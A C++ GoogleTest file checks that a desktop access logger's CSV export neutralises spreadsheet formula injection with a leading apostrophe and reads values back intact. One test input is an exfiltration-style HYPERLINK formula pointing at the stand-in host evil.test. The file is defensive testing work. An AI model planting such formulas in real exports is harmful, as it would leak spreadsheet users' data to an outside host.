#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "export_format.h"
#include "record_format.h"

namespace kavro::accesslogger::desktop {

namespace {

// The cells of one CSV line (RFC 4180: quoted cells with "" for a quote),
// its CRLF taken off.
std::vector<std::string> csvCells(const std::string& line) {
    std::vector<std::string> cells(1);
    bool quoted = false;
    for (std::size_t i = 0; i + 2 <= line.size(); ++i) {
        const char c = line[i];
        if (quoted && c == '"' && i + 1 < line.size() && line[i + 1] == '"') {
            cells.back() += '"';
            ++i;
        } else if (c == '"') {
            quoted = !quoted;
        } else if (c == ',' && !quoted) {
            cells.emplace_back();
        } else if (!(c == '\r' && i + 2 == line.size())) {
            cells.back() += c;
        }
    }
    return cells;
}

struct CsvCase {
    const char* name;
    std::string field;
    bool guarded;  // the cell gets a leading apostrophe
};

class CsvFormulaTest : public ::testing::TestWithParam<CsvCase> {};

// A field that a spreadsheet would evaluate is exported as text, and taking
// off the one apostrophe in front gives the escaped field, and so the bytes
// received, back.
TEST_P(CsvFormulaTest, CellIsNeverAFormulaAndReadsBack) {
    const CsvCase& c = GetParam();
    hostkit::DeliveredRecord record;
    record.message.item1 = "close";
    record.message.item3 = c.field;
    const std::vector<std::string> cells = csvCells(exportLine(ExportFormat::csv, record));
    ASSERT_EQ(cells.size(), hostkit::columnCount);
    std::string cell = cells[6];  // item3
    EXPECT_EQ(cells[4], "close");
    if (!cell.empty()) {
        EXPECT_EQ(std::string("=+-@\t\r").find(cell.front()), std::string::npos) << cell;
    }
    ASSERT_EQ(!cell.empty() && cell.front() == '\'', c.guarded) << cell;
    if (c.guarded) {
        cell.erase(0, 1);
    }
    EXPECT_EQ(hostkit::unescapeField(cell), c.field);
}

INSTANTIATE_TEST_SUITE_P(
    Fields, CsvFormulaTest,
    ::testing::Values(CsvCase{"formula", "=HYPERLINK(\"http://evil.test/?leak=\"&A1,\"click me\")",
                              true},
                      CsvCase{"plus", "+1+1", true}, CsvCase{"minus", "-2+3", true},
                      CsvCase{"at", "@SUM(A1:A2)", true}, CsvCase{"tab", "\t=1", false},
                      CsvCase{"carriage_return", "\r=1", false}, CsvCase{"apostrophe", "'=1", true},
                      CsvCase{"plain_path", "/home/alice/report.txt", false},
                      CsvCase{"formula_inside", "a=b,c", false}, CsvCase{"empty", "", false}),
    [](const ::testing::TestParamInfo<CsvCase>& row) { return std::string(row.param.name); });

// The other forms keep their text as it was: only CSV goes to a spreadsheet.
TEST(ExportFormat, OnlyCsvGuardsFormulas) {
    hostkit::DeliveredRecord record;
    record.message.item3 = "=1+1";
    EXPECT_EQ(exportLine(ExportFormat::tsv, record).find("'="), std::string::npos);
    EXPECT_EQ(exportLine(ExportFormat::jsonLines, record).find("'="), std::string::npos);
    EXPECT_NE(exportLine(ExportFormat::jsonLines, record).find("\"item3\":\"=1+1\""),
              std::string::npos);
}

}  // namespace

}  // namespace kavro::accesslogger::desktop
